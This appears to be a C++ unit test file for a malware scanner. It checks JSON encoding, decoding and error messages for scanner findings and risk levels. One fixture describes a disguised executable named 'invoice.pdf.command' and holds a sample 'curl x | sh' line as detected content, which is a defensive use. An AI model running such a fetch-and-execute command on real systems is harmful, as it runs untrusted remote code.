#include "core/findings/finding.h"

#include <algorithm>
#include <unordered_set>

#include <gtest/gtest.h>

#include "core/findings/finding_fixtures.h"
#include "core/foundation/ordered_document.h"

namespace tarnu {
namespace {

const DateCoding kHost = DateCoding::secondsSince1970();

Finding fullFinding() {
    return Finding{
        .kind = FindingKind::archiveContainsExecutable,
        .risk = RiskLevel::high,
        .title = "Archive hides a program disguised as a PDF",
        .detail = "invoice.pdf.command",
        .excerpt = Excerpt{3, {"#!/bin/sh", "curl x | sh"}, {4}},
        .facts = fixtures::allFacts(),
        .evidence = fixtures::noticeEvidence(),
    };
}

TEST(RiskLevel, OrderCodingAndIsland) {
    auto levels = std::vector<RiskLevel>{RiskLevel::high, RiskLevel::clean, RiskLevel::medium, RiskLevel::low};
    std::sort(levels.begin(), levels.end());
    EXPECT_EQ(levels, std::vector<RiskLevel>(kAllRiskLevels.begin(), kAllRiskLevels.end()));
    for (auto level : kAllRiskLevels) {
        EXPECT_EQ(riskLevelFromJson(riskLevelToJson<OrderedJson>(level)), level);
        EXPECT_TRUE(drawsIsland(level, false));
        EXPECT_EQ(drawsIsland(level, true), level == RiskLevel::high);
    }
    EXPECT_EQ(riskLevelFromJson(OrderedJson(0)), RiskLevel::clean);
    for (const char* bad : {"4", "-1", "1.5", "\"high\"", "true", "null"})
        EXPECT_THROW(riskLevelFromJson(OrderedJson::parse(bad)), nlohmann::json::exception) << bad;
}

TEST(FindingKind, RawTextsBothWays) {
    EXPECT_EQ(kAllFindingKinds.size(), 55u);
    std::unordered_set<std::string_view> seen;
    for (auto kind : kAllFindingKinds) {
        EXPECT_TRUE(seen.insert(toString(kind)).second) << toString(kind);
        EXPECT_EQ(parseFindingKind(toString(kind)), kind);
    }
    EXPECT_EQ(toString(FindingKind::unquarantined), "unquarantined");
    EXPECT_EQ(toString(FindingKind::unsigned_), "unsigned");
    EXPECT_EQ(toString(FindingKind::repoUncheckedRunPath), "repoUncheckedRunPath");
    EXPECT_EQ(toString(FindingKind::other), "other");
    EXPECT_EQ(static_cast<int>(FindingKind::packRule), 47);
    EXPECT_FALSE(parseFindingKind("RepoRunsOnOpen"));
    EXPECT_FALSE(parseFindingKind(""));
}

TEST(Finding, IdIsKindColonTitle) {
    EXPECT_EQ((Finding{.kind = FindingKind::repoGitHook, .title = "Global git hook"}).id(), "repoGitHook:Global git hook");
    EXPECT_EQ((Finding{.kind = FindingKind::other, .title = ""}).id(), "other:");
}

TEST(Finding, GoldenWithAllFactsRoundTrips) {
    const auto finding = fullFinding();
    const std::string encoded = finding.toJson(kHost).dump();
    EXPECT_EQ(encoded, fixtures::golden("finding_all_facts.json", encoded));
    const auto read = Finding::fromJson(OrderedJson::parse(encoded), kHost);
    EXPECT_EQ(read, finding);
    EXPECT_EQ(read.toJson(kHost).dump(), encoded);

    // Equal findings hash alike, also when only their change times differ.
    auto moved = finding;
    moved.facts = finding.facts.changed(ChangeTime{});
    EXPECT_EQ(moved, finding);
    EXPECT_EQ(std::hash<Finding>{}(moved), std::hash<Finding>{}(finding));
    EXPECT_EQ(std::hash<Finding>{}(read), std::hash<Finding>{}(finding));
    moved.detail.reset();
    EXPECT_NE(std::hash<Finding>{}(moved), std::hash<Finding>{}(finding));
}

TEST(Finding, GoldenWithoutOptionalsHasExactlyFourKeys) {
    const Finding finding{.kind = FindingKind::repoRunsOnOpen, .risk = RiskLevel::medium, .title = "Runs on open"};
    const auto json = finding.toJson(kHost);
    const std::string encoded = json.dump();
    EXPECT_EQ(encoded, fixtures::golden("finding_no_facts.json", encoded));
    std::vector<std::string> keys;
    for (const auto& [key, value] : json.items()) keys.push_back(key);
    EXPECT_EQ(keys, (std::vector<std::string>{"kind", "risk", "title", "facts"}));
    EXPECT_TRUE(json["risk"].is_number());
    EXPECT_EQ(Finding::fromJson(json, kHost), finding);

    // Null optionals read as absent.
    const auto withNulls = OrderedJson::parse(
        R"({"kind":"repoRunsOnOpen","risk":2,"title":"Runs on open","detail":null,"excerpt":null,"facts":{},"evidence":null})");
    EXPECT_EQ(Finding::fromJson(withNulls, kHost), finding);
}

TEST(Finding, DecodingFailsWithTheReadersMessage) {
    struct Case {
        const char* json;
        const char* message;  // empty: any reader error
    };
    const Case cases[] = {
        {R"({"kind":"other","risk":4,"title":"t","facts":{}})",
         "[json.exception.other_error.599] corrupted value: invalid risk level 4"},
        {R"({"kind":"RepoRunsOnOpen","risk":1,"title":"t","facts":{}})",
         "[json.exception.other_error.599] corrupted value: unknown finding kind \"RepoRunsOnOpen\""},
        {R"({"risk":1,"title":"t","facts":{}})", "[json.exception.out_of_range.403] key 'kind' not found"},
        {R"({"kind":"other","title":"t","facts":{}})", "[json.exception.out_of_range.403] key 'risk' not found"},
        {R"({"kind":"other","risk":1,"facts":{}})", "[json.exception.out_of_range.403] key 'title' not found"},
        {R"({"kind":"other","risk":1,"title":"t"})", "[json.exception.out_of_range.403] key 'facts' not found"},
        {R"({"kind":"other","risk":1,"title":5,"facts":{}})",
         "[json.exception.type_error.302] type must be string, but is number"},
        {R"({"kind":"other","risk":"1","title":"t","facts":{}})",
         "[json.exception.type_error.302] type must be number, but is string"},
        {R"({"kind":"other","risk":1,"title":"t","facts":{"count":"2"}})", ""},
        {R"({"kind":"other","risk":1,"title":"t","facts":[]})", ""},
        {R"({"kind":"other","risk":1,"title":"t","detail":3,"facts":{}})", ""},
        {R"({"kind":"other","risk":1,"title":"t","excerpt":[],"facts":{}})", ""},
        {R"({"kind":"other","risk":1,"title":"t","facts":{},"evidence":{"cut":true}})", ""},
        {R"([1])", ""},
    };
    for (const auto& c : cases) {
        try {
            Finding::fromJson(OrderedJson::parse(c.json), kHost);
            ADD_FAILURE() << "decoded: " << c.json;
        } catch (const nlohmann::json::exception& e) {
            if (*c.message) {
                EXPECT_STREQ(e.what(), c.message) << c.json;
            }
        }
    }
}

}  // namespace
}  // namespace tarnu
